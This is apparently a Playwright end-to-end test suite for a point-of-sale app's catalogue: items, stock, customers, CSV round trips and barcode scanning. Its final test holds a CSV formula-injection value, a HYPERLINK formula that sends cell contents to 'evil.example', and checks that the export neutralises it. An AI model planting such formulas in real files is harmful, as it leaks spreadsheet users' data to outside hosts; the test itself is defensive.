/*
 * Exercises items, categories, stock, customers, CSV files and barcode scanning through the
 * screens, at every size in `SIZES`, with one further CSV test outside that loop. Each test
 * registers a new owner and so starts with an empty catalogue. Refused input is followed by a look
 * at the list, the stock or the dialog, to show that nothing was written, and key results are read
 * again after a reload or a refresh. The CSV tests go round in a circle: they export, import the
 * same file and export again, and compare the texts.
 */
import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { type Page } from '@playwright/test';
import { withCameraShowing } from './fixtures/barcodes';
import { dismissAlert, onScreen, registered, settledScreenshot, SIZES } from './helpers';
import { addCategory, addCustomer, addItem, adjustStock, fillCustomerDialog, fillItemDialog, itemCard, itemDialog, openScreen, stockCard } from './fixtures/catalogue';
import { addToCart, cartPanel, chargeButton, closeReceipt, receiptPreview } from './fixtures/pos';
import { createTerminal, openRegister } from './fixtures/terminals';
import { twoColourPicture } from './fixtures/pictures';
import { expectAccepted, expectRefusedUnder } from './fixtures/fields';
import { expect, test } from './test';

mkdirSync('e2e/screenshots', { recursive: true });

/** The decoded picture of a card: its size and the colours at its left and right. */
async function pictureOf(page: Page, name: string) {
  const img = itemCard(page, name).locator('img');
  await expect(img).toBeVisible();
  // A visible image may not be loaded yet, and drawing it then would leave the canvas blank. The
  // value is false until loading ends and 0 for a picture that could not be decoded, so neither
  // gets past this poll.
  await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth)).toBeGreaterThan(0);
  return img.evaluate((el: HTMLImageElement) => {
    const canvas = document.createElement('canvas');
    canvas.width = el.naturalWidth;
    canvas.height = el.naturalHeight;
    const ctx = canvas.getContext('2d')!;
    ctx.drawImage(el, 0, 0);
    // Reads one pixel at half height and drops its alpha value, leaving red, green and blue.
    const at = (x: number) => Array.from(ctx.getImageData(x, canvas.height / 2, 1, 1).data.slice(0, 3));
    // Samples a little inside each edge: at a width of 240 these are x = 2 and x = 237.
    return { width: el.naturalWidth, height: el.naturalHeight, left: at(2), right: at(canvas.width - 3) };
  });
}

for (const size of SIZES) {
  test.describe(`at ${size.width}×${size.height}`, () => {
    test.use({ viewport: { width: size.width, height: size.height } });

    test('an item with a picture, price, SKU and category shows after a reload, can be edited, and its SKU is not reused', async ({ page }) => {
      await registered(page);
      await openScreen(page, 'Items');
      await expect(onScreen(page).getByText('No items added yet')).toBeVisible();
      await expect(onScreen(page).getByRole('button', { name: 'Add Your First Item' })).toBeVisible();
      await settledScreenshot(page, `catalogue-items-empty-${size.name}.png`);
      await addCategory(page, 'Beverages');
      // The category made a moment ago is in the picker of the dialog opened next.
      await openScreen(page, 'Items');
      await onScreen(page).getByRole('button', { name: 'Create Item', exact: true }).click();
      await expect(itemDialog(page).getByRole('heading', { name: 'Add Item' })).toBeVisible();
      await expect(itemDialog(page).getByRole('button', { name: /^Category \(optional\)/ })).toHaveText('Select Category');
      await settledScreenshot(page, `catalogue-item-add-${size.name}.png`);
      await itemDialog(page).getByRole('button', { name: /^Category \(optional\)/ }).click();
      const picker = page.getByRole('dialog', { name: 'Select Category' });
      await expect(picker.getByRole('option')).toHaveText(['None', 'Beverages']);
      // A new item starts without a category, and the picker shows that as the chosen option
      // "None".
      await expect(picker.getByRole('option', { name: 'None' })).toHaveAttribute('aria-selected', 'true');
      await settledScreenshot(page, `catalogue-category-picker-${size.name}.png`);
      await picker.getByRole('button', { name: 'Close' }).click();
      // Submitted with nothing filled in: the missing name and price are reported in an alert,
      // unlike the number errors below, which appear under their fields.
      await itemDialog(page).getByRole('button', { name: 'Create Item' }).click();
      await dismissAlert(page, 'Error', 'Name and price are required');
      await fillItemDialog(page, { name: 'Mango Juice', price: '-1' });
      await itemDialog(page).getByRole('button', { name: 'Create Item' }).click();
      await dismissAlert(page, 'Error', 'Name and price are required');
      // A price that is no number is refused whole under its field, not read as its first digits.
      await fillItemDialog(page, { price: '0x10', cost: '1 000' });
      await itemDialog(page).getByRole('button', { name: 'Create Item' }).click();
      await expectRefusedUnder(page, itemDialog(page).getByLabel('Price *'));
      await expectRefusedUnder(page, itemDialog(page).getByLabel('Cost (optional)'));
      await expect(itemDialog(page)).toBeVisible();
      await settledScreenshot(page, `catalogue-item-not-a-number-${size.name}.png`);
      // The message follows the text as it is put right.
      await fillItemDialog(page, { cost: '' });
      await expectAccepted(itemDialog(page).getByLabel('Cost (optional)'));
      await itemDialog(page).getByRole('button', { name: 'Close' }).click();
      // None of the refused attempts above left an item behind.
      await expect(onScreen(page).getByText('No items added yet')).toBeVisible();
      // The time in the SKU keeps it different from run to run, and the size name keeps the two
      // loops apart.
      await addItem(page, { name: 'Mango Juice', price: '2.5', cost: '1.2', sku: `MJ-${size.name}-${Date.now()}`, category: 'Beverages', picture: twoColourPicture() });

      // After the reload the card and its picture have to come from storage, not from what the
      // page still held in memory.
      await page.reload();
      await openScreen(page, 'Items');
      const card = itemCard(page, 'Mango Juice');
      await expect(card).toContainText('Rs 2.50');
      // Cropped square from the middle of a 400×240 red|blue picture.
      const picture = await pictureOf(page, 'Mango Juice');
      expect(picture.width).toBe(picture.height);
      // A 240-pixel square from the middle of a width of 400 loses 80 pixels on each side, leaving
      // 120 red and 120 blue. The samples near the edges therefore still show one colour each.
      expect(picture.width).toBe(240);
      // Index 0 is red and, on the next line, index 2 is blue. A threshold leaves room for colours
      // that shift when the picture is encoded again.
      expect(picture.left[0]).toBeGreaterThan(150);
      expect(picture.right[2]).toBeGreaterThan(150);
      await settledScreenshot(page, `catalogue-items-${size.name}.png`);

      await card.click();
      const dialog = itemDialog(page);
      await expect(dialog.getByRole('heading', { name: 'Edit Item' })).toBeVisible();
      // Entered as 2.5 and shown with two decimals when the item is edited.
      await expect(dialog.getByLabel('Price *')).toHaveValue('2.50');
      await expect(dialog.getByLabel('Cost (optional)')).toHaveValue('1.20');
      await expect(dialog.getByRole('button', { name: /^Category \(optional\) Beverages/ })).toBeVisible();
      await expect(dialog.getByRole('button', { name: 'Change Image' })).toBeVisible();
      await settledScreenshot(page, `catalogue-item-edit-${size.name}.png`);
      // Read back from the saved item, so the duplicate tried further down uses the SKU as it was
      // stored.
      const sku = await dialog.getByPlaceholder('SKU code').inputValue();
      // A decimal comma is the decimal mark.
      await fillItemDialog(page, { name: 'Mango Juice 1L', price: '5,50' });
      await dialog.getByRole('button', { name: 'Update Item' }).click();
      await expect(dialog).toBeHidden();
      await expect(itemCard(page, 'Mango Juice 1L')).toContainText('Rs 5.50');
      // Opened a second time to see the stored price in the field itself: "5,50" has become 5.50,
      // not 5 or 550.
      await itemCard(page, 'Mango Juice 1L').click();
      await expect(dialog.getByLabel('Price *')).toHaveValue('5.50');
      await dialog.getByRole('button', { name: 'Close' }).click();
      await expect(dialog).toBeHidden();

      await onScreen(page).getByRole('button', { name: 'Create Item', exact: true }).click();
      await fillItemDialog(page, { name: 'Copy', price: '1', sku });
      await itemDialog(page).getByRole('button', { name: 'Create Item' }).click();
      await dismissAlert(page, 'Error', 'SKU already in use');
      await expect(itemDialog(page)).toBeVisible();
      // The refusal must leave the dialog open with its text, so the user can change the SKU
      // without typing everything again.
      await expect(itemDialog(page).getByPlaceholder('Item name')).toHaveValue('Copy');
    });

    test('deleting a category leaves its items without one; stock goes up by +10, down by -3 and up by 7.9', async ({ page }) => {
      await registered(page);
      await addCategory(page, 'Snacks', 'Crisps and nuts');
      // Two items share the category, so the check after deletion shows that each of them is
      // released, not just the first.
      await addItem(page, { name: 'Chips', price: '1.5', category: 'Snacks' });
      await addItem(page, { name: 'Nuts', price: '2', category: 'Snacks' });

      await openScreen(page, 'Categories');
      const screen = onScreen(page);
      await expect(screen.getByRole('listitem').filter({ hasText: 'Snacks' })).toContainText('Crisps and nuts');
      await settledScreenshot(page, `catalogue-categories-${size.name}.png`);
      await screen.getByRole('button', { name: 'Edit Snacks' }).click();
      const edit = page.getByRole('dialog', { name: 'Edit Category' });
      await expect(edit.getByPlaceholder('e.g. Beverages, Snacks')).toHaveValue('Snacks');
      await settledScreenshot(page, `catalogue-category-edit-${size.name}.png`);
      // Leaves the editor without saving, so the category to be deleted still has its name.
      await edit.getByRole('button', { name: 'Cancel' }).click();
      await expect(edit).toBeHidden();

      await screen.getByRole('button', { name: 'Delete Snacks' }).click();
      const confirm = page.getByRole('alertdialog');
      await expect(confirm.getByRole('heading', { name: 'Delete Category' })).toBeVisible();
      await expect(confirm).toContainText('Are you sure you want to delete category "Snacks"? Items in this category will be unassigned.');
      await confirm.getByRole('button', { name: 'Delete' }).click();
      await dismissAlert(page, 'Success', 'Category deleted successfully');
      await expect(screen.getByText('No categories configured')).toBeVisible();

      await openScreen(page, 'Items');
      // The items themselves must survive; only their category goes back to the placeholder.
      for (const name of ['Chips', 'Nuts']) {
        await itemCard(page, name).click();
        await expect(itemDialog(page).getByRole('button', { name: /^Category \(optional\)/ })).toHaveText('Select Category');
        await itemDialog(page).getByRole('button', { name: 'Close' }).click();
        await expect(itemDialog(page)).toBeHidden();
      }

      await openScreen(page, 'Inventory');
      const chips = stockCard(page, 'Chips');
      // A new item has no stock until it is adjusted.
      await expect(chips).toContainText('0 units');
      await expect(chips).toContainText('Out of Stock');
      await adjustStock(page, 'Chips', '+10');
      await expect(chips).toContainText('10 units');
      // With 10 units no stock label is left on the card. The match is case-sensitive, so the word
      // "units" beside it does not matter.
      await expect(chips).not.toContainText('Stock');
      await adjustStock(page, 'Chips', '-3');
      await expect(chips).toContainText('7 units');
      // A number without a sign is added, and fractions are kept: 10 - 3 = 7, then 7 + 7.9 = 14.9.
      await adjustStock(page, 'Chips', '7.9');
      await expect(chips).toContainText('14.9 units');
      await expect(chips.getByRole('meter', { name: 'Stock level' })).toHaveAttribute('aria-valuenow', '75');
      await settledScreenshot(page, `catalogue-inventory-${size.name}.png`);

      // Taking more than there is changes nothing.
      await chips.click();
      const dialog = page.getByRole('dialog', { name: 'Adjust Stock' });
      await expect(dialog).toContainText('Current stock: 14.9 units');
      // 14.9 - 20 would be -5.1, and stock may not go below zero here.
      await dialog.getByPlaceholder('e.g., +10 or -5').fill('-20');
      await settledScreenshot(page, `catalogue-adjust-${size.name}.png`);
      await dialog.getByRole('button', { name: 'Update Stock' }).click();
      await dismissAlert(page, 'Error', 'Could not update stock');
      // Zero would change nothing, so it is refused as input instead of being accepted silently.
      await dialog.getByPlaceholder('e.g., +10 or -5').fill('0');
      await dialog.getByRole('button', { name: 'Update Stock' }).click();
      await dismissAlert(page, 'Error', 'Please enter a valid number (positive or negative)');
      // "1e3" is no count of units: refused whole, not read as 1.
      await dialog.getByPlaceholder('e.g., +10 or -5').fill('1e3');
      await dialog.getByRole('button', { name: 'Update Stock' }).click();
      await expectRefusedUnder(page, dialog.getByPlaceholder('e.g., +10 or -5'), 'Enter a number, such as +10 or -5');
      await settledScreenshot(page, `catalogue-adjust-not-a-number-${size.name}.png`);
      await dialog.getByRole('button', { name: 'Close' }).click();
      // Loads the figures again, so the 14.9 checked next is the stored value after three refused
      // adjustments.
      await onScreen(page).getByRole('button', { name: 'Refresh', exact: true }).click();
      await expect(chips).toContainText('14.9 units');
    });

    test('a customer is added, edited and deleted; one named on a sale cannot be deleted', async ({ page }) => {
      await registered(page);
      await openScreen(page, 'Customers');
      await expect(onScreen(page).getByText('No customers added yet')).toBeVisible();
      // The spaces around the name are there to be trimmed: the edit dialog later has to hold
      // exactly "anna Smith".
      await addCustomer(page, { name: '  anna Smith ', phone: '0300 1234567', email: 'anna@example.com', address: '12 Mill Road' });
      // A double tap on save writes one customer.
      const screen = onScreen(page);
      await screen.getByRole('button', { name: 'Create Customer', exact: true }).click();
      // A phone of spaces only counts as no phone, which is why the card is later expected to have
      // no "Phone" element.
      await fillCustomerDialog(page, { name: 'Joanna', phone: '   ' });
      await page.getByRole('dialog', { name: 'Add Customer' }).getByRole('button', { name: 'Create Customer' }).dblclick();
      await expect(page.getByRole('dialog', { name: 'Add Customer' })).toBeHidden();
      await expect(screen.getByRole('listitem').filter({ hasText: 'Joanna' })).toHaveCount(1);
      // The full name is needed: "anna" by itself would also match the row of Joanna.
      const anna = screen.getByRole('listitem').filter({ hasText: 'anna Smith' });
      // None of the values typed for her contains a capital A, so it must come from the card
      // itself, which makes it from the first letter of the name.
      await expect(anna).toContainText('A');
      await expect(anna).toContainText('0300 1234567');
      await expect(anna).toContainText('anna@example.com');
      await expect(anna).toContainText('12 Mill Road');
      await expect(screen.getByRole('listitem').filter({ hasText: 'Joanna' }).getByLabel('Phone')).toHaveCount(0);
      await settledScreenshot(page, `catalogue-customers-${size.name}.png`);

      await screen.getByRole('button', { name: 'Edit anna Smith' }).click();
      const dialog = page.getByRole('dialog', { name: 'Edit Customer' });
      await expect(dialog.getByPlaceholder('Customer name')).toHaveValue('anna Smith');
      await fillCustomerDialog(page, { name: 'Anna Smith', phone: '0311 7654321' });
      await settledScreenshot(page, `catalogue-customer-edit-${size.name}.png`);
      await dialog.getByRole('button', { name: 'Update Customer' }).click();
      await expect(dialog).toBeHidden();
      await expect(screen.getByRole('listitem').filter({ hasText: 'Anna Smith' })).toContainText('0311 7654321');

      // Joanna appears on no sale, so her deletion goes through. Anna's is refused further down
      // because a sale names her.
      await screen.getByRole('button', { name: 'Delete Joanna' }).click();
      const confirm = page.getByRole('alertdialog');
      await expect(confirm.getByRole('heading', { name: 'Confirm' })).toBeVisible();
      await expect(confirm).toContainText('Delete this customer?');
      await confirm.getByRole('button', { name: 'Delete' }).click();
      await expect(screen.getByRole('listitem').filter({ hasText: 'Joanna' })).toHaveCount(0);

      // A sale to Anna.
      await addItem(page, { name: 'Tea', price: '2' });
      // Gives Tea stock before the sale of one unit below.
      await adjustStock(page, 'Tea', '+5');
      await createTerminal(page, 'Till');
      await openRegister(page, 'Till', 0);
      await addToCart(page, 'Tea', 1);
      await cartPanel(page).getByRole('button', { name: 'Customer', exact: true }).click();
      const picker = page.getByRole('dialog', { name: 'Select Customer' });
      await picker.getByRole('button', { name: /Anna Smith/ }).click();
      await expect(picker).toBeHidden();
      // One Tea costs 2, so this pays the sale exactly.
      await cartPanel(page).getByLabel('Amount Paid').fill('2');
      await chargeButton(page).click();
      await expect(receiptPreview(page)).toContainText('Anna Smith');
      await closeReceipt(page);

      await openScreen(page, 'Customers');
      await onScreen(page).getByRole('button', { name: 'Delete Anna Smith' }).click();
      await page.getByRole('alertdialog').getByRole('button', { name: 'Delete' }).click();
      await dismissAlert(page, 'Error', 'Could not delete customer');
      // The customer must still be listed after the refusal, since the sale goes on referring to
      // her.
      await expect(onScreen(page).getByRole('listitem').filter({ hasText: 'Anna Smith' })).toBeVisible();
    });

    test('the catalogue goes out as CSV and into another business the same; a file with bad rows shows them and writes nothing', async ({ page, browser }, info) => {
      await registered(page);
      await addCategory(page, 'Beverages');
      const sku = `TEA-${size.name}-${Date.now()}`;
      // Chosen to strain the format: the name holds quotes and a comma, and the description a line
      // break.
      await addItem(page, { name: 'Green "Tea", loose', price: '2.5', cost: '1.25', sku, category: 'Beverages', description: 'Two\nlines' });
      await addItem(page, { name: 'Cake', price: '4' });
      // Gives the second item a stock with a fraction, so that the file has to carry that as well.
      await adjustStock(page, 'Cake', '7.9');
      await openScreen(page, 'Items');
      const exportOf = async (on: Page) => {
        // The wait for the download starts together with the click; started afterwards, it could
        // miss a quick download.
        const [download] = await Promise.all([on.waitForEvent('download'), onScreen(on).getByRole('button', { name: 'Export CSV' }).click()]);
        expect(download.suggestedFilename()).toMatch(/^catalogue-\d{4}-\d\d-\d\dT\d\d-\d\d-\d\d\.csv$/);
        // The suggested name is only exact to the second, so the time in milliseconds is put in
        // front to keep several exports apart.
        const path = info.outputPath(`${Date.now()}-${download.suggestedFilename()}`);
        await download.saveAs(path);
        return path;
      };
      const file = await exportOf(page);
      const text = readFileSync(file, 'utf8');
      // Drops a byte order mark if there is one before comparing. Rows end in CR LF, and the
      // columns come in this fixed order.
      expect(text.replace(/^\uFEFF/, '').split('\r\n')[0]).toBe('name,description,price,cost,sku,category,stock');
      // A field with quotes, commas or line breaks is wrapped in quotes, and each quote inside is
      // doubled. Prices go out as plain numbers, 2.5 and not 2.50, and the stock never touched is
      // 0.
      expect(text).toContain(`"Green ""Tea"", loose","Two\nlines",2.5,1.25,${sku},Beverages,0`);
      // Reads by column as name Cake, no description, price 4, then no cost, SKU or category, and
      // stock 7.9.
      expect(text).toContain('Cake,,4,,,,7.9');

      // Another shop on another device: its own database.
      const other = await browser.newContext({ viewport: { width: size.width, height: size.height } });
      const second = await other.newPage();
      await registered(second);
      await openScreen(second, 'Items');
      // The file is handed straight to the input element, so no system file dialog opens.
      await onScreen(second).locator('input[type="file"][accept=".csv,text/csv"]').setInputFiles(file);
      const preview = second.getByRole('dialog', { name: 'Import Items' });
      await expect(preview).toContainText('2 rows, ready to import.');
      await expect(preview).toContainText('New categories will be created: Beverages');
      await settledScreenshot(second, `catalogue-import-${size.name}.png`);
      await preview.getByRole('button', { name: 'Import 2 Items' }).click();
      await dismissAlert(second, 'Success', '2 items imported');
      await expect(itemCard(second, 'Cake')).toContainText('Rs 4.00');
      await expect(itemCard(second, 'Green "Tea", loose')).toContainText('Rs 2.50');
      // The two files are compared whole, including any byte order mark, the order of the rows and
      // the stock. Anything lost or reformatted by the import would show here.
      expect(readFileSync(await exportOf(second), 'utf8')).toBe(text);

      // Bad rows: nothing is written, every problem is listed.
      const bad = info.outputPath('bad.csv');
      // The header is row 1, so the first data row is reported as row 2. "Copy" reuses a SKU
      // imported a moment ago, while "Bun" and "Roll" clash only with each other, and both are
      // reported. "Bakery" is a category that does not exist yet.
      writeFileSync(bad, ['name,price,sku,category', ',1,,', 'Scone,abc,,', `Copy,1,${sku},`, 'Bun,1,B-1,Bakery', 'Roll,1,B-1,Bakery'].join('\n'));
      await onScreen(second).locator('input[type="file"][accept=".csv,text/csv"]').setInputFiles(bad);
      await expect(preview).toContainText('5 rows, 5 with problems. Nothing is imported until every row is right.');
      const problems = preview.getByRole('list', { name: 'Problems' }).getByRole('listitem');
      await expect(problems).toHaveText([
        'Row 2: name is missing',
        'Row 3 (Scone): price is not a number',
        `Row 4 (Copy): SKU "${sku}" is already in use`,
        'Row 5 (Bun): SKU "B-1" appears more than once in the file',
        'Row 6 (Roll): SKU "B-1" appears more than once in the file',
      ]);
      // The button still counts all five rows but cannot be pressed while any problem remains.
      await expect(preview.getByRole('button', { name: 'Import 5 Items' })).toBeDisabled();
      await settledScreenshot(second, `catalogue-import-problems-${size.name}.png`);
      await preview.getByRole('button', { name: 'Cancel' }).click();
      await expect(preview).toBeHidden();
      await second.reload();
      await openScreen(second, 'Items');
      await expect(itemCard(second, 'Cake')).toBeVisible();
      // Still the two items from the good file after a reload.
      await expect(onScreen(second).getByRole('listitem')).toHaveCount(2);
      await openScreen(second, 'Categories');
      // An array makes this an exact list: one category, so "Bakery" was not created by merely
      // previewing the file.
      await expect(onScreen(second).getByRole('listitem')).toHaveText([/Beverages/]);
      await other.close();
    });

    test('the camera scan button reads a barcode into the SKU field', async ({ baseURL }, info) => {
      const camera = { baseURL, videoPath: info.outputPath('ean.y4m'), viewport: { width: size.width, height: size.height } };
      // The page comes from this helper and not from the test's own fixture, so everything up to
      // the final check runs inside the callback.
      await withCameraShowing('4006381333931', camera, async (page) => {
        // Nothing may come from the network but our own server.
        const foreign: string[] = [];
        // Listens from before registration, so loading the app itself is covered as well as the
        // scanner.
        page.on('request', (request) => {
          // `data:` and `blob:` addresses are answered inside the browser and so do not count as
          // network traffic.
          if (!request.url().startsWith(baseURL!) && !/^(data|blob):/.test(request.url())) foreign.push(request.url());
        });
        await registered(page);
        await openScreen(page, 'Items');
        await onScreen(page).getByRole('button', { name: 'Create Item', exact: true }).click();
        const dialog = itemDialog(page);
        await dialog.getByRole('button', { name: 'Scan SKU' }).click();
        const scanner = page.getByRole('dialog', { name: 'Scan Barcode' });
        await expect(scanner).toBeVisible();
        // Either text is accepted, as the camera may be running by the time this looks.
        await expect(scanner.getByRole('status')).toHaveText(/Starting the camera...|Hold the barcode inside the frame/);
        // Once it has slid in, unless the code was read first.
        await scanner.screenshot({ path: `e2e/screenshots/catalogue-scan-${size.name}.png`, timeout: 3000 }).catch(() => {});
        // Nothing is clicked: the scanner has to close by itself once it has read the code.
        await expect(scanner).toBeHidden({ timeout: 20_000 });
        await expect(dialog.getByPlaceholder('SKU code')).toHaveValue('4006381333931');
        expect(foreign).toEqual([]);
      });
    });
  });
}

test('a formula-like name leaves in the file with its one text mark and comes back as it was; a file that is not UTF-8 is refused', async ({ page }, info) => {
  await registered(page);
  // Begins with "=", which a spreadsheet would run as a formula, and also holds quotes and a
  // comma, so the marking and the CSV quoting both apply to it.
  const name = '=HYPERLINK("http://evil.example/?"&A1,"x")';
  await openScreen(page, 'Items');
  await onScreen(page).getByRole('button', { name: 'Create Item', exact: true }).click();
  // The fields stop where the record service would refuse.
  await expect(itemDialog(page).getByPlaceholder('Item name')).toHaveAttribute('maxlength', '200');
  await expect(itemDialog(page).getByPlaceholder('SKU code')).toHaveAttribute('maxlength', '64');
  await expect(itemDialog(page).getByPlaceholder('Item description')).toHaveAttribute('maxlength', '2000');
  await itemDialog(page).getByRole('button', { name: 'Close' }).click();
  // The description begins with "@", another character that spreadsheets may take as the start of
  // a formula.
  await addItem(page, { name, price: '3', description: '@SUM(1)' });

  const exportFile = async () => {
    const [download] = await Promise.all([page.waitForEvent('download'), onScreen(page).getByRole('button', { name: 'Export CSV' }).click()]);
    const path = info.outputPath(`${Date.now()}-${download.suggestedFilename()}`);
    await download.saveAs(path);
    return readFileSync(path, 'utf8');
  };
  const text = await exportFile();
  expect(text.replace(/^\uFEFF/, '').split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'@SUM(1),3,,,,0`);

  const file = info.outputPath('again.csv');
  writeFileSync(file, text);
  const input = onScreen(page).locator('input[type="file"][accept=".csv,text/csv"]');
  await input.setInputFiles(file);
  const preview = page.getByRole('dialog', { name: 'Import Items' });
  await expect(preview).toContainText('1 row, ready to import.');
  await preview.getByRole('button', { name: 'Import 1 Item' }).click();
  await dismissAlert(page, 'Success', '1 item imported');
  // Without a SKU nothing clashes, so the import adds a second item. Finding two cards under the
  // original name shows that the apostrophe was taken off on the way in.
  await expect(itemCard(page, name)).toHaveCount(2);
  const [header, first, second] = (await exportFile()).split('\r\n');
  // The imported item's row must equal the original's in the same export. An apostrophe kept on
  // import would have been stored as part of the name and made the rows differ.
  expect([header, second]).toEqual([text.split('\r\n')[0], first]);
  expect(first).toBe(text.split('\r\n')[1]);

  // "Café" saved in Latin-1: é is the single byte 0xE9.
  const latin1 = info.outputPath('latin1.csv');
  // In UTF-8 the byte 0xE9 opens a three-byte character, but a comma follows it here, so the text
  // cannot be decoded.
  writeFileSync(latin1, Buffer.concat([Buffer.from('name,price\nCaf'), Buffer.from([0xe9]), Buffer.from(',1\n')]));
  await input.setInputFiles(latin1);
  // The encoding is the only problem listed: the file is refused as a whole, without row numbers,
  // and leaves 0 items to import.
  await expect(preview.getByRole('list', { name: 'Problems' }).getByRole('listitem')).toHaveText(['The file is not UTF-8 text: save it as CSV UTF-8']);
  await expect(preview.getByRole('button', { name: 'Import 0 Items' })).toBeDisabled();
  await preview.getByRole('button', { name: 'Cancel' }).click();
  // Still the original and its imported twin; the refused file added nothing under this name.
  await expect(itemCard(page, name)).toHaveCount(2);
});
